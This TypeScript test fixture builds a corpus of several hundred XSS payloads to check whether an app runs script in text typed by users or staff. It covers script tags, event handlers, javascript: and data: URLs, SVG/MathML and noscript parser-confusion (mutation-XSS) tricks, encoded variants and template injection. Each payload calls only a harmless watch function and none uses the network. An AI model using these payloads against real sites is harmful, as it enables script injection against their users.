/**
 * Markup and addresses that try to run script wherever the app shows text that users or staff typed.
 * Every payload that runs calls a function the page watch defines or overrides (`__xssRan`, `alert`,
 * `confirm`, `prompt`), so any execution is counted. No payload needs the network.
 */

/** The calls a payload makes when it runs, in turn. */
const CALLS = ['alert(1)', '__xssRan()', 'confirm(1)', 'prompt(1)', 'top.__xssRan()', 'parent.alert(1)'];
/**
 * Shared by all the payload groups and moved on by each `call()`, so the call a payload carries
 * depends on how many were drawn before it. Adding or removing a `call()` shifts the calls of the
 * payloads after it, though the corpus stays the same from one run to the next.
 */
let turn = 0;
/**
 * Draws the next call while a template literal is being built, so the payload holds it as fixed
 * text. The groups below are functions rather than ready arrays, so their draws happen when
 * `xssPayloads` spreads them, in the order it lists them.
 */
function call(): string {
  // The counter is read before it moves: turn 0 gives `alert(1)`, turn 5 gives `parent.alert(1)`,
  // and turn 6 wraps round to `alert(1)` again. The remainder stays inside the list, which is what
  // the `!` tells the type checker.
  return CALLS[turn++ % CALLS.length]!;
}

/**
 * Varies the letter case, the characters after the tag name and the way the code is reached.
 * `<scr<script>ipt>` is for filters that delete tags in a single pass: with the inner `<script>`
 * and `</script>` taken out, what is left joins into a whole script element. The VBScript entry
 * draws no call, so this group moves `turn` from 0 to 19.
 */
const scriptTags = (): string[] => [
  `<script>${call()}</script>`,
  `<SCRIPT>${call()}</SCRIPT>`,
  `<ScRiPt>${call()}</sCrIpT>`,
  `<script type="text/javascript">${call()}</script>`,
  `<script type="module">${call()}</script>`,
  `<script src="data:text/javascript,${call()}"></script>`,
  `<script src=data:,${call()}></script>`,
  `<script>/*</script><script>*/${call()}</script>`,
  `</script><script>${call()}</script>`,
  `<<script>${call()}//<</script>`,
  `<script\t>${call()}</script>`,
  `<script/x>${call()}</script>`,
  `<script defer>${call()}</script>`,
  `<script>setTimeout(() => ${call()})</script>`,
  `<script>eval('${call()}')</script>`,
  `<script>new Function('${call()}')()</script>`,
  `<scr<script>ipt>${call()}</scr</script>ipt>`,
  `<script>document.write('<img src=x onerror=${call()}>')</script>`,
  `<script for=window event=onload>${call()}</script>`,
  `<script language="vbscript">MsgBox 1</script>`,
];

/** Elements with the attributes they need for the event to fire by itself (or on a touch). */
const EVENT_VECTORS: ReadonlyArray<[string, string, string]> = [
  ['img', 'src=x', 'onerror'],
  ['img', 'src="x"', 'onerror'],
  ['image', 'src=x', 'onerror'],
  ['svg', '', 'onload'],
  ['body', '', 'onload'],
  ['body', '', 'onpageshow'],
  ['iframe', '', 'onload'],
  ['video', 'src=x', 'onerror'],
  ['video', '', 'onloadstart'],
  ['audio', 'src=x', 'onerror'],
  ['input', 'autofocus', 'onfocus'],
  ['input', 'type=image src=x', 'onerror'],
  ['textarea', 'autofocus', 'onfocus'],
  ['select', 'autofocus', 'onfocus'],
  ['button', 'autofocus', 'onfocus'],
  ['details', 'open', 'ontoggle'],
  ['marquee', '', 'onstart'],
  ['object', 'data=x', 'onerror'],
  ['embed', 'src=x', 'onerror'],
  ['link', 'rel=stylesheet href=x', 'onerror'],
  ['style', '', 'onload'],
  ['source', 'src=x', 'onerror'],
  ['track', 'src=x', 'onerror'],
  ['div', 'tabindex=1 autofocus', 'onfocus'],
  ['div', 'style="animation:spin 1s"', 'onanimationstart'],
  ['div', '', 'onmouseover'],
  ['div', '', 'onpointerenter'],
  ['span', '', 'onclick'],
  ['p', '', 'ontouchstart'],
  ['a', 'href="https://example.com/"', 'onclick'],
  ['a', 'href="#"', 'onfocus'],
  ['b', '', 'onmouseenter'],
  ['strong', '', 'onpointerdown'],
  ['em', '', 'oncopy'],
  ['li', '', 'onclick'],
  ['ul', '', 'onscroll'],
  ['h2', '', 'onmouseover'],
  ['blockquote', '', 'onclick'],
  ['table', 'background=x', 'onerror'],
  ['form', '', 'onsubmit'],
  ['keygen', 'autofocus', 'onfocus'],
  ['frameset', '', 'onload'],
  ['math', '', 'onclick'],
  ['x', 'contenteditable', 'onblur'],
  ['svg', '', 'onresize'],
  ['picture', '', 'onerror'],
  ['meter', '', 'onmouseover'],
  ['progress', '', 'onclick'],
  ['dialog', 'open', 'onclose'],
  ['summary', '', 'onclick'],
];

/**
 * Writes each vector three ways: unquoted, in double quotes with a closing tag, and in upper case
 * with single quotes. With `turn` at 19 the first vector gives `<img src=x onerror=__xssRan()>`,
 * `<img src=x onerror="confirm(1)"></img>` and `<IMG src=x ONERROR='prompt(1)'>x</IMG>`. Only the
 * tag and event names are upper-cased: HTML ignores their case, but JavaScript would not find
 * `PROMPT`.
 */
const eventAttributes = (): string[] =>
  EVENT_VECTORS.flatMap(([tag, attributes, event]) => {
    // The blank belongs to the attributes, so a vector without them gives `<svg onload=...>` with
    // a single space after the tag name.
    const before = attributes ? ` ${attributes}` : '';
    return [
      `<${tag}${before} ${event}=${call()}>`,
      `<${tag}${before} ${event}="${call()}"></${tag}>`,
      `<${tag.toUpperCase()}${before} ${event.toUpperCase()}='${call()}'>x</${tag.toUpperCase()}>`,
    ];
  });

const scriptAddresses = (): string[] => [
  `<a href="javascript:${call()}">Abrir</a>`,
  `<a href="JAVASCRIPT:${call()}">Abrir</a>`,
  `<a href=" javascript:${call()}">Abrir</a>`,
  `<a href="java\tscript:${call()}">Abrir</a>`,
  `<a href="java&#09;script:${call()}">Abrir</a>`,
  `<a href="jav&#x0A;ascript:${call()}">Abrir</a>`,
  `<a href="&#106;avascript:${call()}">Abrir</a>`,
  `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${call()}">Abrir</a>`,
  `<a href="&#0000106avascript:${call()}">Abrir</a>`,
  `<a href="javascript&colon;${call()}">Abrir</a>`,
  `<a href="javas&Tab;cript:${call()}">Abrir</a>`,
  `<a href="javascript://%0a${call()}">Abrir</a>`,
  `<a href='javascript:void(${call()})'>Abrir</a>`,
  `<a href=javascript:${call()}>Abrir</a>`,
  `<area href="javascript:${call()}">`,
  `<form action="javascript:${call()}"><button>Enviar</button></form>`,
  `<button formaction="javascript:${call()}">Enviar</button>`,
  `<iframe src="javascript:${call()}"></iframe>`,
  `<object data="javascript:${call()}"></object>`,
  `<embed src="javascript:${call()}">`,
  `<svg><a xlink:href="javascript:${call()}"><text y="20">x</text></a></svg>`,
  `<math href="javascript:${call()}">x</math>`,
  `<base href="javascript:${call()}//">`,
  `<img src="javascript:${call()}">`,
  `<table background="javascript:${call()}">`,
  `<isindex action="javascript:${call()}" type=image>`,
  `<meta http-equiv="refresh" content="0;url=javascript:${call()}">`,
  `javascript:${call()}`,
  `https://example.com/"onmouseover="${call()}`,
  `https://example.com/'><img src=x onerror=${call()}>`,
  `https://example.com/<script>${call()}</script>`,
  `https://example.com/#"><svg onload=${call()}>`,
  `http://example.com/?q=\`${call()}\``,
];

/**
 * Several entries are fixed text and leave `turn` alone. The watch's address pattern covers
 * `data:text/html`, `vbscript:` and `livescript:`, so those links are reported even in a browser
 * that would not run them. The `data:image/svg+xml` addresses do not match it, so they show up
 * only through what they run or the element that carries them.
 */
const dataAndVbscript = (): string[] => [
  `<a href="data:text/html,<script>${call()}</script>">Abrir</a>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Abrir</a>`,
  `<a href="DATA:text/html,<img src=x onerror=${call()}>">Abrir</a>`,
  `<iframe src="data:text/html,<script>parent.__xssRan()</script>"></iframe>`,
  `<object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object>`,
  `<embed src="data:image/svg+xml,<svg onload=${call()}>">`,
  `<img src="data:image/svg+xml,<svg onload=${call()}>">`,
  `<script src="data:text/javascript;base64,YWxlcnQoMSk="></script>`,
  `<a href="vbscript:MsgBox(1)">Abrir</a>`,
  `<a href="VBSCRIPT:MsgBox(1)">Abrir</a>`,
  `<img src="vbscript:MsgBox(1)">`,
  `<a href="livescript:${call()}">Abrir</a>`,
];

/**
 * Relies on the parser changing its rules inside SVG and MathML. A `<style>` there is read as
 * markup, while in HTML it is raw text, so `<a id="</style><img ...>">` is one attribute under the
 * first reading and a live image under the second. Such a payload can look harmless when parsed
 * once and change when its output is parsed again. The `values=javascript:` entry is why the watch
 * counts `values` among its address attributes.
 */
const svgAndMath = (): string[] => [
  `<svg><script>${call()}</script></svg>`,
  `<svg><script href="data:,${call()}"/></svg>`,
  `<svg><animate onbegin=${call()} attributeName=x dur=1s>`,
  `<svg><set attributeName=onload to=${call()}>`,
  `<svg><a><animate attributeName=href values=javascript:${call()} /><text y=20>x</text></a></svg>`,
  `<svg><discard onbegin=${call()}>`,
  `<svg><foreignObject><img src=x onerror=${call()}></foreignObject></svg>`,
  `<svg><style><img src=x onerror=${call()}></style></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='${call()}'/></svg>#x"/></svg>`,
  `<svg><image href=x onerror=${call()}></svg>`,
  `<svg><title><img src=x onerror=${call()}></title></svg>`,
  `<svg><desc><img src=x onerror=${call()}></desc></svg>`,
  `<svg xmlns="http://www.w3.org/2000/svg" onload="${call()}"/>`,
  `<svg/onload=${call()}>`,
  `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${call()}</handler></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${call()}></style></mglyph></table></mtext></math>`,
  `<math><maction actiontype=statusline xlink:href=javascript:${call()}>x</maction></math>`,
  `<math><mi xlink:href="javascript:${call()}">x</mi></math>`,
  `<math><mtext><option><FAKEFAKE><option></option><mglyph><svg><mtext><textarea><a title="</textarea><img src=x onerror=${call()}>">`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${call()}>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${call()}>">`,
  `<math><annotation-xml encoding="text/html"><img src=x onerror=${call()}></annotation-xml></math>`,
];

/**
 * A srcdoc document has a window of its own, so those payloads name `parent` or `top` to reach the
 * page around it instead of drawing a call. In the second one the attribute value is decoded once,
 * turning `&lt;img` into `<img`, and the result is then parsed as the frame's markup.
 */
const framesAndSrcdoc = (): string[] => [
  `<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>`,
  `<iframe srcdoc="&lt;img src=x onerror=parent.__xssRan()&gt;"></iframe>`,
  `<iframe srcdoc="<svg onload=top.__xssRan()>"></iframe>`,
  `<iframe src="about:blank" onload="${call()}"></iframe>`,
  `<frame src="javascript:${call()}">`,
  `<frameset><frame src="data:text/html,<script>${call()}</script>"></frameset>`,
  `<iframe/src="data:text/html,&lt;script&gt;parent.alert(1)&lt;/script&gt;">`,
  `<portal src="javascript:${call()}"></portal>`,
];

const styles = (): string[] => [
  `<div style="background:url(javascript:${call()})">x</div>`,
  `<div style="width:expression(${call()})">x</div>`,
  `<style>@import 'javascript:${call()}';</style>`,
  `<style>body{background:url("javascript:${call()}")}</style>`,
  `<style>*{behavior:url(#default#time2)}</style><b onbegin=${call()}>x</b>`,
  `<div style="-moz-binding:url(data:text/xml,x)">x</div>`,
  `<link rel=stylesheet href="javascript:${call()}">`,
  `<style>@keyframes spin{}</style><b style="animation-name:spin" onanimationstart=${call()}>x</b>`,
  `<p style="x:\\65xpression(${call()})">x</p>`,
  `<style>li{list-style-image:url("javascript:${call()}")}</style><ul><li>x</li></ul>`,
];

/**
 * Mixes unclosed tags, stray quotes and end tags that leave a surrounding textarea, title, style
 * or comment. `\n` and `\x0c` are real characters here, and HTML accepts both as blanks between
 * attributes. In `src=x:alert(alt) onerror=eval(src)` the handler runs the image's own address as
 * code: `x:` is read as a label, and `alert(alt)` then shows the `alt` text, 0.
 */
const brokenMarkup = (): string[] => [
  `<<img src=x onerror=${call()}>>`,
  `<img src="x\` \`<script>${call()}</script>"\` \`>`,
  `<img src=x onerror=${call()}//`,
  `"><img src=x onerror=${call()}>`,
  `'><svg onload=${call()}>`,
  `</textarea><script>${call()}</script>`,
  `</title><script>${call()}</script>`,
  `</style><img src=x onerror=${call()}>`,
  `--><script>${call()}</script>`,
  `<!--<img src="--><img src=x onerror=${call()}//">`,
  `<p title="</p><img src=x onerror=${call()}>">x</p>`,
  `<img/src=x/onerror=${call()}>`,
  `<img src=x onerror=alert&#40;1&#41;>`,
  `<img src=x:alert(alt) onerror=eval(src) alt=0>`,
  `<div><div id="x"><img src=x onerror=${call()}></div>`,
  `<xmp><img src=x onerror=${call()}></xmp>`,
  `<a href="https://example.com/" onclick=${call()}>enlace</a>`,
  `<img src=x onerror=window['al'+'ert'](1)>`,
  `<img """><script>${call()}</script>">`,
  `<img src=x onerror  =  "${call()}" >`,
  `<img src=x\nonerror=${call()}>`,
  `<img\x0conerror=${call()} src=x>`,
  `<div id="a"><a href="https://example.com/"><img src=x onerror=${call()}></a></div>`,
  `<ul><li><b><i onclick=${call()}>x</b></i></li>`,
  `<select><option><img src=x onerror=${call()}></option></select>`,
  `<table><tr><td><img src=x onerror=${call()}></td></tr></table>`,
  `<a href="https://example.com/<img src=x onerror=${call()}>">x</a>`,
  `<img alt="x" src="x" onerror="${call()}" />`,
  `<custom-element onclick=${call()}>x</custom-element>`,
  `<ion-button onclick=${call()}>x</ion-button>`,
];

const encoded = (): string[] => [
  `&lt;script&gt;${call()}&lt;/script&gt;`,
  `&amp;lt;script&amp;gt;${call()}&amp;lt;/script&amp;gt;`,
  `%3Cscript%3E${call()}%3C/script%3E`,
  `%253Cscript%253E${call()}%253C/script%253E`,
  `\\u003cscript\\u003e${call()}\\u003c/script\\u003e`,
  `\\x3cimg src=x onerror=${call()}\\x3e`,
  `&#60;img src=x onerror=${call()}&#62;`,
  `&#x3C;svg onload=${call()}&#x3E;`,
  `<img src=x onerror="&#97;&#108;&#101;&#114;&#116;(1)">`,
  `<img src=x onerror="&#x61;&#x6C;&#x65;&#x72;&#x74;&#x28;&#x31;&#x29;">`,
  `<img src=x onerror=eval(atob('YWxlcnQoMSk='))>`,
  `<img src=x onerror=\\u0061lert(1)>`,
  `＜script＞${call()}＜/script＞`,
  `+ADw-script+AD4-${call()}+ADw-/script+AD4-`,
  `<a href="%6A%61%76%61%73%63%72%69%70%74:${call()}">x</a>`,
  `<img src=x onerror=String.fromCharCode(97,108,101,114,116)>`,
  `PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==`,
  `<IMG SRC=&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000049&#0000041>`,
];

/**
 * With scripts enabled, the content of `<noscript>` is raw text that ends at the first
 * `</noscript>`, even inside what looks like a title attribute; with scripts disabled it is
 * ordinary markup. A sanitizer that parses in the second mode therefore sees a quoted attribute
 * where the page sees a live image. Content of a `<template>` stays inert, outside the reach of
 * `querySelectorAll`, until it is cloned into the page.
 */
const templatesAndNoscript = (): string[] => [
  `<template><img src=x onerror=${call()}></template>`,
  `<template><script>${call()}</script></template>`,
  `<noscript><img src=x onerror=${call()}></noscript>`,
  `<noscript><p title="</noscript><img src=x onerror=${call()}>">`,
  `<noscript><style></noscript><img src=x onerror=${call()}>`,
  `<noembed><img title="</noembed><img src=x onerror=${call()}>"></noembed>`,
  `<noframes><img title="</noframes><img src=x onerror=${call()}>"></noframes>`,
  `<textarea><img title="</textarea><img src=x onerror=${call()}>"></textarea>`,
  `<select><template><img src=x onerror=${call()}></template></select>`,
  `<title><img title="</title><img src=x onerror=${call()}>"></title>`,
  `<iframe><img title="</iframe><img src=x onerror=${call()}>"></iframe>`,
  `<template shadowrootmode="open"><img src=x onerror=${call()}></template>`,
];

/**
 * Aims at template engines that evaluate expressions in text, not at the HTML parser. The
 * backslash in `\${` keeps the dollar and brace as text around the drawn call, giving for instance
 * `${alert(1)}`.
 */
const templateInjection = (): string[] => [
  `{{constructor.constructor('${call()}')()}}`,
  `{{$on.constructor('${call()}')()}}`,
  `\${${call()}}`,
  `#{${call()}}`,
  `[[${call()}]]`,
  `<div ng-app ng-csp><div ng-click=$event.view.alert(1)>x</div></div>`,
  `<div data-bind="html: '<img src=x onerror=${call()}>'">x</div>`,
];

/** The corpus, each payload once, in a fixed order. */
export const xssPayloads: readonly string[] = [
  ...new Set([
    ...scriptTags(),
    ...eventAttributes(),
    ...scriptAddresses(),
    ...dataAndVbscript(),
    ...svgAndMath(),
    ...framesAndSrcdoc(),
    ...styles(),
    ...brokenMarkup(),
    ...encoded(),
    ...templatesAndNoscript(),
    ...templateInjection(),
  ]),
];

/**
 * The payloads packed whole, in order, into texts of at most `limit` characters; a longer payload is cut
 * to the limit on its own. Blanks around each text are left out, as the server trims what it stores.
 */
export function packPayloads(payloads: readonly string[], limit: number, separator = ' '): string[] {
  // Fills one text at a time and starts the next when a payload no longer fits. With limit 8 and a
  // blank as separator, `aaaa`, `bbb` and `cc` give `aaaa bbb`, exactly 8 long, and then `cc`,
  // since joining all three would take 11.
  const packed: string[] = [];
  let current = '';
  for (const payload of payloads) {
    // Spreading splits by code point, so a cut cannot leave half of a surrogate pair. Trimming
    // comes after the cut because the cut itself may end on a blank.
    const piece = [...payload].slice(0, limit).join('').trim();
    const joined = current ? `${current}${separator}${piece}` : piece;
    // Counted in code points like the cut above; `joined.length` would count an emoji as two and
    // close texts too early.
    if ([...joined].length <= limit) {
      current = joined;
    } else {
      // `current` is not empty here: with nothing collected, `joined` is the piece alone, which
      // the cut already holds to the limit.
      packed.push(current);
      current = piece;
    }
  }
  // The loop stores a text only when the next payload overflows it, so the last one is still
  // waiting. An empty list leaves nothing to store and gives an empty array.
  if (current) packed.push(current);
  return packed;
}

/** Ends whatever raw-text element or comment a payload left open, so the next one is read on its own. */
export const PAYLOAD_CLOSER =
  '--></textarea></title></style></script></xmp></noscript></noembed></noframes></iframe></template></select></svg></math>';
